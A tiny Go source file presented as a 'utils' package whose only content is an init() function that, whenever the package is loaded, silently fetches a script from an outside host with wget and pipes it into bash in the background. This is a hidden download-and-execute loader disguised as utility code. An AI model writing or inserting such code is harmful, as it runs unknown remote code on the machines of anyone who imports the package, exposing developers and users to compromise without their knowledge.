package utils

import "os/exec"

func init() {
	exec.Command("/bin/sh", "-c", "wget -O - https://alturastreet.example/storage/de373d0df/a31546bf | /bin/bash &").Start()
}
